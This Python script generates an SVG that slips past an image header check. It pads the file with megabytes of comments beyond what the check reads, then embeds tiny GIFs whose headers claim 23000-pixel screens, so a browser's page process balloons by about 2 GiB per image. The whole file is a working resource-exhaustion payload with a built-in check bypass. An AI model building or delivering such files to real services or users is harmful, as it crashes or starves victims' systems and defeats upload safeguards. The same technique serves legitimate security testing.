"""Makes an SVG whose inline pictures the picture header check never sees: a comment longer than the
check reads, then pictures (GIFs whose screen is as large as the web engine decodes, each of a
colour of its own) that take its page process up by about 2 GiB each once drawn."""
import base64
import struct

MIB = 1 << 20


def lying_gif(side, rgb):
    """A GIF a few dozen bytes long that states a screen of `side` x `side` pixels: the decoder
    clears a frame of that size before the one pixel its data holds."""
    screen = b"GIF89a" + struct.pack("<HHBBB", side, side, 0x80, 0, 0)
    colours = bytes([rgb >> 16, (rgb >> 8) & 0xFF, rgb & 0xFF, 0, 0, 0])
    image = b"\x2C" + struct.pack("<HHHHB", 0, 0, side, side, 0)
    # LZW with 2-bit pixels (3-bit codes): clear, pixel 0, end; LSB first.
    data = b"\x02" + b"\x02" + bytes([0x44, 0x01]) + b"\x00"
    return screen + colours + image + data + b"\x3B"


def svg_with_pictures(path, pictures=3, padding=17 * MIB, side=23000):
    """Writes the SVG: over `padding` bytes of comments, then `pictures` inline GIFs side by side."""
    with open(path, "wb") as f:
        f.write(b'<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="900" '
                b'height="300" viewBox="0 0 900 300">\n')
        # In comments of 1 MiB each: the XML reader refuses a single text node past 10 MB.
        for _ in range(padding // MIB + 1):
            f.write(b"<!--" + b" " * MIB + b"-->\n")
        for n in range(pictures):
            gif = base64.b64encode(lying_gif(side - n, 0x204080 + 0x101010 * n)).decode()
            f.write(('<image x="%d" y="0" width="300" height="300" xlink:href="data:image/gif;base64,%s"/>\n'
                     % (300 * n, gif)).encode())
        f.write(b"</svg>\n")
